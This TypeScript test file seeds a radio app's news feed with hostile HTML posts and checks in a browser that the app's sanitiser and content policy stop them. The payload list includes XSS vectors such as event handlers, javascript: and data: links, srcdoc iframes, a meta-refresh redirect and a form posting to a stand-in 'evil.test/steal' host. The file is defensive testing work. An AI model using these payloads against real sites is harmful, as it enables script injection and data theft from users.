/*
 * Puts news posts with hostile HTML into the station's database and checks in a real browser what
 * the app makes of them. Each post is scrolled to, its drawn elements are inspected, and its words
 * are tapped and hovered where it has something to press. Requests, dialogs, new tabs and
 * navigations are gathered from before the board opens and judged together at the end, since a
 * payload may act long after its card was drawn. The trap script has to be in the page before the
 * app's code, so that a payload that runs finds `hack` and leaves its name.
 */
import Database from 'better-sqlite3';
import { join } from 'path';
import type { Locator, Page } from 'playwright-core';

import { journeysOnStation } from './harness';
import { policyViolations, RECORD_POLICY_VIOLATIONS } from './policyViolations';

const DEVICE = '00000000-0000-4000-8000-0000000000d1';

// Each payload reports to hack() if it ever runs; window.open only records.
const TRAPS = `
  window.__ran = [];
  window.__opened = [];
  window.hack = (name) => window.__ran.push(name);
  window.open = (url) => { window.__opened.push(String(url)); return null; };
`;

/** Bodies another station's backend might send, written past the station's own sanitiser. */
const HOSTILE: [title: string, body: string, press?: string][] = [
  ['Script tag', `<p>before</p><script>hack('script')</script><p>after</p>`],
  ['Event handlers', `<p onclick="hack('onclick')" onmouseover="hack('onmouseover')">Tap me</p>`, 'Tap me'],
  ['Broken picture', `<img src="x" onerror="hack('onerror')"><p>picture</p>`],
  [
    'Loaded picture',
    `<img src="{station}/images/lumeno/avatars/002.png" onload="hack('onload')"><p>own picture</p>`,
  ],
  ['Script link', `<a href="javascript:hack('javascript-link')">script link</a>`, 'script link'],
  ['Hidden script link', `<a href=" jav&#x09;ascript:hack('entity-link')">hidden link</a>`, 'hidden link'],
  [
    'Data link',
    `<a href="data:text/html,<script>parent.hack('data-link')</script>">data link</a>`,
    'data link',
  ],
  [
    'Frames',
    `<iframe src="http://evil.test/frame"></iframe><iframe srcdoc="<script>parent.hack('srcdoc')</script>"></iframe><p>frames</p>`,
  ],
  [
    'Svg',
    `<svg onload="hack('svg')"><script>hack('svg-script')</script><a href="http://evil.test/">svg link</a></svg><p>svg</p>`,
  ],
  [
    'Style tricks',
    `<style>* { display: none !important }</style><div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red" onclick="hack('overlay')">cover</div><p style="background:url(http://evil.test/bg)">styled</p>`,
    'cover',
  ],
  [
    'Plugins',
    `<object data="http://evil.test/x.swf"></object><embed src="http://evil.test/y.swf"><p>plugins</p>`,
  ],
  [
    'Refresh',
    `<meta http-equiv="refresh" content="0;url=http://evil.test/"><base href="http://evil.test/"><link rel="stylesheet" href="http://evil.test/s.css"><p>meta</p>`,
  ],
  [
    'Form',
    `<form action="http://evil.test/steal"><input name="q" value="x"><button>Send</button></form><p>form</p>`,
  ],
  ['<img src=x onerror="hack(\'title\')">', `<p>a title as HTML</p>`],
  ['Web link', `<a href="https://example.com/fine">fine link</a>`, 'fine link'],
];

const journeys = journeysOnStation();

// Runs after the hook that `journeysOnStation` registered above, so the station is up and its
// database file exists. The rows go in through a second connection, past the station's API.
beforeAll(() => {
  const db = new Database(join(journeys.station.dataDir, 'station.sqlite'));
  const add = db.prepare('INSERT INTO news (id, title, body, image, date) VALUES (?, ?, ?, NULL, ?)');
  HOSTILE.forEach(([title, body], index) => {
    // Newer than the demo posts, in the table's order.
    const html = body.replace('{station}', journeys.station.url);
    // One minute older per entry: index 0 is dated 00:59 and index 14, the last, 00:45. Newest
    // first, the feed then follows the table.
    add.run(`hostile${index}`, title, html, new Date(Date.UTC(2030, 0, 1, 0, 59 - index)).toISOString());
  });
  db.close();
});

/** Scrolls the feed until the card of this post is drawn and in view. */
async function cardOf(page: Page, title: string): Promise<Locator> {
  const card = page.getByTestId('news-card').filter({ has: page.getByText(title, { exact: true }) });
  // The feed may not have drawn a far card yet, so each step brings the last drawn one into view
  // and wheels 400 pixels on, at most 80 times. If the card never appears, the scroll after the
  // loop waits for it and fails by timeout.
  for (let step = 0; step < 80 && (await card.count()) === 0; step++) {
    await page.getByTestId('news-card').last().scrollIntoViewIfNeeded();
    await page.mouse.wheel(0, 400);
  }
  await card.scrollIntoViewIfNeeded();
  return card;
}

describe('hostile post bodies in the browser', () => {
  it('run nothing, load nothing but pictures from the web, and navigate nowhere', async () => {
    const { page, context } = await journeys.open({
      localStorage: { 'lumeno.deviceId': DEVICE },
      initScript: TRAPS + RECORD_POLICY_VIOLATIONS,
    });
    const requests: string[] = [];
    const dialogs: string[] = [];
    const pages: string[] = [];
    const navigations: string[] = [];
    page.on('request', (request) => requests.push(request.url()));
    page.on('dialog', async (dialog) => {
      dialogs.push(dialog.message());
      // With a listener in place Playwright leaves the dialog to it, and an unanswered one would
      // block the page and hang the journey.
      await dialog.dismiss();
    });
    context.on('page', (opened) => pages.push(opened.url()));
    page.on('framenavigated', (frame) => navigations.push(frame.url()));
    // Taken before any tab is opened, as the address and origin that later checks measure against.
    const home = page.url();

    await page.getByRole('tab', { name: 'Board', exact: true }).click();
    await page.getByText(HOSTILE[0][0], { exact: true }).waitFor();
    // The wheel acts on whatever is under the pointer, so the pointer is parked over the feed
    // before `cardOf` scrolls.
    await page.mouse.move(200, 300);

    for (const [title, , press] of HOSTILE) {
      const card = await cardOf(page, title);
      // What the body drew, by the browser's own reading of the page.
      const found = await card.getByTestId('news-body').evaluate((body) => {
        // The checks are lists of what may stay, not of known tricks: only div, span and img
        // elements, no attribute starting with "on", and only http or https in href and src.
        // `getAttribute` returns the text as written, so the relative `src="x"` would be reported
        // instead of being resolved to a full address.
        const all = Array.from(body.querySelectorAll('*'));
        return {
          tags: all
            .map((element) => element.localName)
            .filter((name) => !['div', 'span', 'img'].includes(name)),
          handlers: all.flatMap((element) =>
            element.getAttributeNames().filter((name: string) => name.startsWith('on')),
          ),
          addresses: all
            .map((element) => element.getAttribute('href') ?? element.getAttribute('src'))
            .filter((address): address is string => address !== null && !/^https?:\/\//.test(address)),
        };
      });
      // The title stands on both sides only so that a failure names the post.
      expect({ title, ...found }).toEqual({ title, tags: [], handlers: [], addresses: [] });
      if (press) {
        // Script and data links are pressed as well as the web link, because they would act only
        // on a tap.
        await card.getByText(press, { exact: true }).click();
        await card.getByText(press, { exact: true }).hover();
      }
    }
    // Whatever would happen late (timers, loads, refreshes) has had until the poll's next reload.
    await page.waitForResponse((reply) => reply.url().endsWith('/api/news'));

    expect(await page.evaluate(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([]);
    // The stub records the address and opens nothing. One entry means that the web link alone
    // reached `window.open`, and reached it once.
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([
      'https://example.com/fine',
    ]);
    expect(dialogs).toEqual([]);
    // With `window.open` stubbed, a tab listed here would have been opened some other way, such as
    // by a link the browser followed itself.
    expect(pages).toEqual([]);
    // The board's own address, which the tab shows, is the one place the page goes.
    expect(navigations.filter((url) => url !== home && url !== new URL('/board', home).href)).toEqual([]);
    // Only the main frame: neither iframe of the Frames post was created.
    expect(page.frames()).toHaveLength(1);
    // The browser's own parser reads each body for the app, and there the page's policy already
    // refuses what they carry (handlers, a <base>); nothing else met a refusal.
    const refused = new Set((await policyViolations(page)).map((v) => `${v.directive} ${v.blocked}`));
    // The set merges repeats and sorting makes the order steady. The `<base>` of the Refresh post
    // accounts for the first entry, and the inline handlers of several posts for the second.
    expect([...refused].sort()).toEqual(['base-uri http://evil.test/', 'script-src-attr inline']);
    // Everything requested, pictures included, came from the station's own origin, so no address
    // inside a body was fetched from elsewhere.
    expect(requests.filter((url) => !url.startsWith(new URL(home).origin))).toEqual([]);
    // The title is text, and the page still takes taps: no overlay covers it.
    await page.getByText(`<img src=x onerror="hack('title')">`, { exact: true }).waitFor();
    await page.getByRole('tab', { name: 'Music', exact: true }).click();
    await page.getByRole('button', { name: 'Lumeno Radio logo' }).waitFor();
  });
});
